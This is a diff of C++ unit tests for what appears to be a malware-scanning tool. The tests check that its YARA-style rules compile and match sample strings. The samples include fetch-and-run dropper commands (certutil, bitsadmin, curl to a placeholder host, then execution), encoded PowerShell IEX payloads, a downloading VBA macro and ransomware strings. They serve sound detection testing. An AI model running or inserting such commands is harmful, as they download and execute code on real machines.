@@ -146,6 +146,19 @@ TEST_F(RuleFolderTest, AFailedSourceAddsNothingAndLaterSourcesStillCompile) {
   EXPECT_NE(lines[0].find("duplicated identifier \"Shared\""), std::string::npos) << lines[0];
 }
 
+TEST_F(RuleFolderTest, AClashAfterAFailureIsStillRefusedAndTheRestKept) {
+  write_text(rules_ / "a.yar", "rule A { condition: true }");
+  write_text(rules_ / "b/broken.yar", "rule Broken { condition: ");
+  write_text(rules_ / "b/c/clash.yar", "rule A { condition: false }\nrule C { condition: true }");
+  write_text(rules_ / "b/c/d/last.yar", "rule D { condition: true }");
+  const RuleSet set = compile();
+  EXPECT_EQ(active(set), (std::vector<std::string>{"A", "D"}));
+  const std::string report = errors_.str();
+  EXPECT_NE(report.find("broken.yar"), std::string::npos) << report;
+  EXPECT_NE(report.find("clash.yar"), std::string::npos) << report;
+  EXPECT_EQ(report.find("last.yar"), std::string::npos) << report;
+}
+
 TEST_F(RuleFolderTest, IncludesAreRefused) {
   write_text(rules_ / "inner/secret.txt", "rule FromInclude { condition: true }");
   write_text(rules_ / "inc.yar", "include \"inner/secret.txt\"\nrule Includer { condition: true }");
@@ -257,6 +270,8 @@ TEST_F(BuiltinRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
       {"workbook", "Private Sub workbook_open()\n URLDownloadToFile 0, u, f\n Shell f\n", {macro}},
       {"macro harmless", "Sub AutoOpen()\n MsgBox \"hello\"\nEnd Sub", {}},
       {"one bad verb", "Sub Document_Open()\n CreateObject(\"Excel.Application\")\n", {}},
+      // The debug symbols of a system library can hold every macro word.
+      {"program file with macro words", "MZ" + pad + "AutoOpen CreateObject WScript.Shell", {}},
       {"downloader", "certutil -urlcache -f http://x/a.exe a.exe\r\ncmd /c a.exe", {dl}},
       {"bits", "BITSADMIN /transfer j http://x/p p\nrundll32 p,Run", {dl}},
       {"download only", "curl http://example.invalid/file -o file", {}},
@@ -345,6 +360,74 @@ TEST(CompiledRules, BuiltOnceForTheProcess) {
   for (auto& t : threads) t.join();
   EXPECT_EQ(different.load(), 0);
   EXPECT_FALSE(first->rule_identifiers().empty());
+}
+
+// The rule set the program ships in resources/rules.
+class ShippedRulesTest : public ::testing::Test {
+ protected:
+  static void SetUpTestSuite() {
+    std::ostringstream errors;
+    rules_ = new RuleSet(
+        compile_rules_from(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules", errors));
+    errors_ = new std::string(errors.str());
+  }
+  static void TearDownTestSuite() {
+    delete rules_;
+    delete errors_;
+    rules_ = nullptr;
+    errors_ = nullptr;
+  }
+  static RuleSet* rules_;
+  static std::string* errors_;
+  TempDir dir_;
+};
+RuleSet* ShippedRulesTest::rules_ = nullptr;
+std::string* ShippedRulesTest::errors_ = nullptr;
+
+TEST_F(ShippedRulesTest, CompileCleanlyWithNamesOfTheirOwn) {
+  EXPECT_EQ(*errors_, "");
+  const std::vector<std::string> names = rules_->rule_identifiers();
+  EXPECT_GE(names.size(), 4u);
+  for (const std::string& name : names) {
+    EXPECT_TRUE(name.starts_with("KorvanelStarter_")) << name;
+    EXPECT_EQ(std::count(kBuiltinIdentifiers.begin(), kBuiltinIdentifiers.end(), name), 0) << name;
+  }
+}
+
+TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
+  const std::string ps = "KorvanelStarter_Encoded_PowerShell";
+  const std::string drop = "KorvanelStarter_Script_Dropper";
+  const std::string macro = "KorvanelStarter_Office_Macro_Dropper";
+  const std::string packed = "KorvanelStarter_Packed_PE";
+  const std::string ransom = "KorvanelStarter_Ransomware_Note";
+  const std::string pad(300, '.');
+  const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
+  const Sample samples[] = {
+      {"encoded command", "powershell.exe -NoProfile -EncodedCommand " + b64, {ps}},
+      {"short flag", "pwsh -enc " + b64, {ps}},
+      {"wide", utf16le("powershell -e " + b64), {ps}},
+      {"decoded in place", "powershell \"IEX([Text.Encoding]::UTF8.GetString("
+                           "[Convert]::FromBase64String($p)))\"", {ps}},
+      {"flag with a short argument", "powershell -e x", {}},
+      {"bits then start", "bitsadmin /transfer j http://x/p.exe p.exe\r\ncmd /c p.exe", {drop}},
+      {"curl then chmod", "curl -fsSL http://x/p -o /tmp/p\nchmod +x /tmp/p\n/tmp/p", {drop}},
+      {"download alone", "wget http://example.invalid/file", {}},
+      {"macro", "Sub AutoOpen()\n Set o = CreateObject(\"WScript.Shell\")\nEnd Sub", {macro}},
+      {"macro harmless", "Sub Document_Open()\n MsgBox \"hello\"\nEnd Sub", {}},
+      {"program file with macro words", "MZ" + pad + "AutoOpen CreateObject WScript.Shell", {}},
+      {"upx", "MZ" + pad + "UPX0" + pad + "UPX1", {packed}},
+      {"packer name without MZ", "notes about UPX0 and UPX1", {}},
+      {"ransom note",
+       std::string("FindFirstFileW\0FindNextFileW\0CryptEncrypt\0Your files have been encrypted",
+                   72),
+       {ransom}},
+      {"crypto alone", "FindFirstFileW FindNextFileW hello", {}},
+      {"empty", "", {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
 }
 
 }  // namespace
